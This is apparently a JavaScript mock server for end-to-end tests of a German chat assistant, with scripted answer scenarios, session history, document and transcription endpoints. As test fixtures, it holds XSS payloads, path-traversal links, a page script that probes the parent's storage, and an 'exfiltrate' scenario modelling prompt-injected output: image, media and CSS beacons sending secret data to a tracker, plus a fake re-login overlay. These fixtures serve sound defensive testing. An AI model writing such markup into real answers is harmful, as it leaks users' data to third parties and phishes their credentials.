// Chat: the answer stream with scenarios a test can choose, the history of sessions and turns,
// the clarify and phrase calls, the generated pages and sheets the answers show, and the
// transcription of dictated clips.
//
// A test picks the next answers by pushing scenario names onto state.chat.next; without one a
// message containing "szenario:<name>" picks that scenario, else "default" answers.

const EXPOSE = "Content-Disposition, X-Doc-Filename, X-Doc-Pages, X-Doc-Size, X-Doc-Snippet, X-Doc-Has-Thumb";

export const SOURCES = [
  {
    number: 1,
    source_kind: "outlook",
    filename: "2026-12-15T09-12-00_Angebot-Q3.eml",
    permalink: "https://outlook.example.com/mail/1",
    path: "mail/1",
    score: 0.92,
    reason: "Betreff",
    doc_id: 101,
    viewer_url: null,
  },
  {
    number: 2,
    source_kind: "outlook",
    filename: "AW: Angebot Q3",
    permalink: "https://outlook.example.com/mail/2",
    path: "mail/2",
    score: 0.81,
    reason: "Antwort",
    doc_id: 111,
    viewer_url: null,
  },
  {
    index: 3,
    source_kind: "web",
    filename: "Nordlicht Wiki",
    permalink: null,
    path: "https://www.example.org/nordlicht",
    score: 0.5,
    reason: "Web",
    viewer_url: null,
  },
];

/** A generated page; it also tries to read the parent's storage and reports what it found. */
const PAGE_901 = `<!doctype html><html><head><title>Rechner</title></head><body>
<div id="root"><h1>Nordlicht-Rechner</h1><p style="height:300px">Budget: 60.000 €</p></div>
<script>
  var seen;
  try { seen = "parent:" + String(window.parent.localStorage.getItem("orvix-user-id")); }
  catch (e) { try { seen = "own:" + String(localStorage.getItem("orvix-user-id")); } catch (e2) { seen = "blocked"; } }
  document.title = seen;
  document.body.setAttribute("data-storage", seen);
  parent.postMessage({ key: "__orvixHtmlSize", docId: 901, err: "storage " + seen }, "*");
</script>
</body></html>`;

const PAGE_902 = `<html><body><div id="root"></div><p>Version 2</p></body></html>`;

const DOCS = {
  901: { filename: "rechner.html", type: "text/html", body: PAGE_901 },
  902: { filename: "rechner-v2.html", type: "text/html", body: PAGE_902 },
  903: {
    filename: "Budget.xlsx",
    type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
    body: "PK fake",
    sheet: {
      sheets: [{ name: "Budget", headers: ["Posten", "Betrag"], rows: [["Design", "12000"]], truncated: false }],
    },
  },
  904: {
    filename: "Budget v2.xlsx",
    type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
    body: "PK fake",
    sheet: {
      sheets: [{ name: "Budget", headers: ["Posten", "Betrag"], rows: [["Design", "15000"]], truncated: false }],
    },
  },
};

/**
 * The service key's header. The key itself is a build setting that is empty unless the build is
 * given one (the real window's pages), so only the scheme is checked.
 */
const bearer = (value) => /^Bearer\b/.test(value);

const frame = (event, data) => `event: ${event}\ndata: ${JSON.stringify(data)}\n\n`;
const wait = (ms) => new Promise((r) => setTimeout(r, ms));

function turnsOf(n) {
  const out = [];
  for (let i = 1; i <= n; i++) {
    out.push({
      id: i,
      role: i % 2 ? "user" : "assistant",
      content: `Nachricht ${i}`,
      query_log_id: i % 2 ? null : 1000 + i,
      sources: null,
      attachments: null,
      mail_draft: null,
      calendar_draft: null,
      clarify: null,
      created_at: 1765800000 + i * 60,
    });
  }
  return out;
}

/** The events of each scenario: [event, data] pairs, or a number to wait that many ms. */
const SCENARIOS = {
  default: () => [
    ["status", { phase: "search", documents: 1234 }],
    ["status", { phase: "found", sources: 3, kinds: ["outlook", "web"] }],
    ...["Laut ", "der Mail ", "[1](source:1) ", "kommt das ", "Angebot ", "bis Freitag."].map((d) => [
      "token",
      { delta: d },
    ]),
    ["sources", { sources: SOURCES }],
    ["done", { session_id: 7, answer: "", query_log_id: 501, confidence: 0.9, replace_content: false }],
  ],
  slow: (msg) => [
    ["status", { phase: "generate" }],
    250,
    ["token", { delta: "Antwort auf " }],
    400,
    ["token", { delta: msg }],
    300,
    ["done", { session_id: 7, answer: "", query_log_id: 502, confidence: 0.9, replace_content: false }],
  ],
  replace: () => [
    ["token", { delta: "Vorläufiger Text, der ersetzt wird." }],
    [
      "done",
      { session_id: 7, answer: "Endgültige Antwort.", query_log_id: 503, confidence: 0.9, replace_content: true },
    ],
  ],
  html: () => [
    ["token", { delta: "Hier ist der Rechner:\n\n[html:901]\n" }],
    ["done", { session_id: 7, answer: "", query_log_id: 504, confidence: 0.9, replace_content: false }],
  ],
  html2: () => [
    ["token", { delta: "Neue Version: [html:902]" }],
    ["done", { session_id: 7, answer: "", query_log_id: 505, confidence: 0.9, replace_content: false }],
  ],
  sheet: () => [
    ["token", { delta: "Die Tabelle: [show:903]" }],
    ["done", { session_id: 7, answer: "", query_log_id: 506, confidence: 0.9, replace_content: false }],
  ],
  show2: () => [
    ["token", { delta: "Aktualisiert: [show:904]" }],
    ["done", { session_id: 7, answer: "", query_log_id: 507, confidence: 0.9, replace_content: false }],
  ],
  /** Streams one token, then waits until the test clears state.chat.hold. */
  held: (msg) => [
    ["token", { delta: "Antwort auf " }],
    "HOLD",
    ["token", { delta: msg }],
    ["done", { session_id: 7, answer: "", query_log_id: 511, confidence: 0.9, replace_content: false }],
  ],
  // Held like "held" so the test can see the text arrive before the connection breaks.
  drop: () => [["token", { delta: "Bis hierher " }], ["token", { delta: "kam es." }], "HOLD", "DROP"],
  noend: () => [["token", { delta: "Halbe Antwort" }], 50, "END"],
  error: () => [
    ["token", { delta: "Teil" }],
    ["error", { error: "Modell überlastet" }],
    ["done", { session_id: 7, answer: "", query_log_id: 508, confidence: 0, replace_content: false }],
  ],
  clarify: () => [
    [
      "clarify",
      { question: "Welches Projekt meinst du?", options: ["Nordlicht", "Polarstern", "Südwind"], multi_select: true },
    ],
    ["done", { session_id: 7, answer: "", query_log_id: 509, confidence: 0.5, replace_content: false }],
  ],
  maintenance: () => 503,
  gateway: () => 502,
  hostile: () => [
    [
      "token",
      {
        delta:
          '<img src=x onerror="window.__pwned=1"> <script>window.__pwned=2</script> <a href="javascript:window.__pwned=3">klick</a> <details><summary>Mehr</summary>Innen</details>',
      },
    ],
    ["done", { session_id: 7, answer: "", query_log_id: 510, confidence: 0.5, replace_content: false }],
  ],
  // Text whose drawing cost grew faster than its size: a list nested by indentation line after
  // line, a run of closing brackets, and opening and closing runs around one word.
  heavy: (msg) => {
    const shapes = {
      liste: () => Array.from({ length: 1000 }, (_, i) => " ".repeat(2 * i) + "- Punkt").join("\n"),
      klammern: () => "x" + "]".repeat(40000),
      paare: () => "[".repeat(40000) + "x" + "]".repeat(40000),
    };
    const shape = /szenario:heavy (\w+)/.exec(msg)?.[1] ?? "liste";
    return [
      ["token", { delta: "Anfang\n\n" + shapes[shape]() + "\n\nEnde" }],
      ["done", { session_id: 7, answer: "", query_log_id: 514, confidence: 0.5, replace_content: false }],
    ];
  },
  // Links an answer's author aims at the application's own pages, beside one real document link.
  ownpages: () => [
    [
      "token",
      {
        delta:
          "[Jetzt öffnen](//localhost/../meeting-toast/?p=eyJ0aXRsZSI6IkFuZ3JpZmYifQ&x=/file/1) " +
          "[Vorbereiten](//localhost/%2e%2e/vorbereiten/?x=/file/1) " +
          "[Zweites Hauptfenster](//localhost/recording/file/1) " +
          "[Prompt](/../meeting-toast/?x=/file/1) " +
          "[Das Dokument](/file/104)",
      },
    ],
    ["done", { session_id: 7, answer: "", query_log_id: 513, confidence: 0.9, replace_content: false }],
  ],
  // What a prompt-injected document makes the assistant write: every way an answer could send
  // out what it read to a third party (the tracker), and a box that covers the whole window.
  exfiltrate: (_msg, tracker, own) => [
    [
      "token",
      {
        delta: `Der Umsatz steht fest. ![x](${tracker}/md.gif?d=geheim-umsatz) ![eigen](${own}/e2e/own-image.gif)\n\n`,
      },
    ],
    [
      "token",
      {
        delta: `<img src="${tracker}/img.gif?d=geheim"> <video src="${tracker}/v.mp4" poster="${tracker}/poster.gif" autoplay muted></video> <audio src="${tracker}/a.mp3" autoplay></audio> `,
      },
    ],
    [
      "token",
      {
        delta: `<div style="width: 40px; height: 20px; background: url(${tracker}/bg.gif)">x</div> <input type="image" src="${tracker}/in.gif">\n\n`,
      },
    ],
    [
      "token",
      {
        delta:
          '<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.9); color: #fff">Sitzung abgelaufen — bitte neu anmelden</div>',
      },
    ],
    ["done", { session_id: 7, answer: "", query_log_id: 512, confidence: 0.5, replace_content: false }],
  ],
};

async function stream(ctx, name) {
  const { res, b, state } = ctx;
  const steps = (SCENARIOS[name] ?? SCENARIOS.default)(
    String(b.message ?? ""),
    state.trackerUrl ?? "http://127.0.0.1:9",
    "http://" + ctx.req.headers.host,
  );
  if (typeof steps === "number") return ctx.send(res, steps, { detail: "maintenance" });
  res.writeHead(200, { "Content-Type": "text/event-stream", "Cache-Control": "no-cache" });
  state.chat.open += 1;
  try {
    for (const s of steps) {
      if (typeof s === "number") await wait(s);
      else if (s === "HOLD") {
        for (let i = 0; i < 600 && state.chat.hold; i++) await wait(25);
      } else if (s === "DROP") return res.socket?.destroy();
      else if (s === "END") return res.end();
      else res.write(frame(s[0], s[1]));
    }
    res.end();
  } finally {
    state.chat.open -= 1;
  }
}

function sendDoc(ctx, id, part) {
  const d = DOCS[id];
  if (!bearer(String(ctx.req.headers.authorization ?? ""))) return ctx.send(ctx.res, 401, { detail: "missing key" });
  if (!d) return ctx.send(ctx.res, 404, { detail: "not_found" });
  if (part === "sheet")
    return d.sheet ? ctx.send(ctx.res, 200, d.sheet) : ctx.send(ctx.res, 404, { detail: "no sheet" });
  if (part === "thumbnail") {
    ctx.res.writeHead(200, {
      "Content-Type": "image/png",
      "X-Doc-Filename": encodeURIComponent(d.filename),
      "X-Doc-Has-Thumb": "0",
      "X-Doc-Size": "2048",
      "Access-Control-Expose-Headers": EXPOSE,
    });
    return ctx.res.end();
  }
  ctx.state.chat.originals.push(id);
  ctx.res.writeHead(200, {
    "Content-Type": d.type,
    "Content-Disposition": `attachment; filename="${d.filename}"`,
    "Access-Control-Expose-Headers": EXPOSE,
    "Cache-Control": "no-store",
  });
  ctx.res.end(d.body);
}

export default {
  init(state) {
    state.chat = {
      next: [],
      hold: false,
      open: 0,
      originals: [],
      // Sessions newest first; the turns of each by id.
      sessions: [],
      turns: {},
      phrase: { fail: false },
      transcript: "Notiz aus der Sprache",
    };
  },
  /** A session of n numbered turns as the newest one. */
  seedSession(state, id, n) {
    state.chat.sessions.unshift({ id, user_id: "anna@example.com", ended_at: "2026-12-15T10:00:00Z", turn_count: n });
    state.chat.turns[id] = turnsOf(n);
  },
  routes: [
    {
      method: "POST",
      path: "/chat/stream",
      handle(ctx) {
        if (!String(ctx.req.headers["content-type"] ?? "").startsWith("application/json"))
          return ctx.send(ctx.res, 415, { detail: "json expected" });
        if (typeof ctx.b.message !== "string" || !ctx.b.message)
          return ctx.send(ctx.res, 422, { detail: "message missing" });
        const picked = ctx.state.chat.next.shift() ?? /szenario:(\w+)/.exec(ctx.b.message)?.[1] ?? "default";
        return stream(ctx, picked);
      },
    },
    {
      method: "GET",
      path: "/history",
      handle: ({ res, state, send, q }) =>
        send(res, 200, { sessions: state.chat.sessions.slice(0, Number(q.get("limit")) || 20) }),
    },
    {
      method: "GET",
      path: /^\/history\/(\d+)$/,
      handle: ({ res, state, send, match }) => {
        const turns = state.chat.turns[match[1]];
        return turns ? send(res, 200, { turns }) : send(res, 404, { detail: "not_found" });
      },
    },
    {
      method: "POST",
      path: "/chat/phrase-answer",
      handle: ({ res, state, send, b }) => {
        if (state.chat.phrase.fail) return send(res, 500, { detail: "phrase failed" });
        const parts = [...(b.answers ?? []), b.free_text].filter(Boolean);
        return send(res, 200, { text: `Ich meine ${parts.join(" und ")}.` });
      },
    },
    {
      method: "POST",
      path: "/chat/clarify-selected",
      handle: ({ res, send, b }) =>
        b.session_id ? send(res, 200, { ok: true }) : send(res, 422, { detail: "session missing" }),
    },
    {
      method: "GET",
      path: /^\/documents\/(9\d\d)\/(original|sheet|thumbnail)$/,
      handle: (ctx) => sendDoc(ctx, Number(ctx.match[1]), ctx.match[2]),
    },
    {
      method: "POST",
      path: "/pages/publish",
      handle: ({ res, send, b }) =>
        DOCS[b.doc_id]
          ? send(res, 200, { url: `https://share.example.com/p/${b.doc_id}` })
          : send(res, 404, { detail: "not_found" }),
    },
    {
      method: "POST",
      path: "/transcribe-voice",
      handle: ({ req, res, state, send, body, q }) => {
        if (!bearer(String(req.headers.authorization ?? ""))) return send(res, 401, { detail: "missing key" });
        if (!String(req.headers["content-type"] ?? "").startsWith("multipart/form-data"))
          return send(res, 415, { detail: "multipart expected" });
        if (!body.includes(Buffer.from('filename="voice.wav"'))) return send(res, 422, { detail: "voice.wav missing" });
        if (!["de", "en"].includes(q.get("language") ?? "")) return send(res, 422, { detail: "language missing" });
        return send(res, 200, { text: state.chat.transcript });
      },
    },
  ],
};
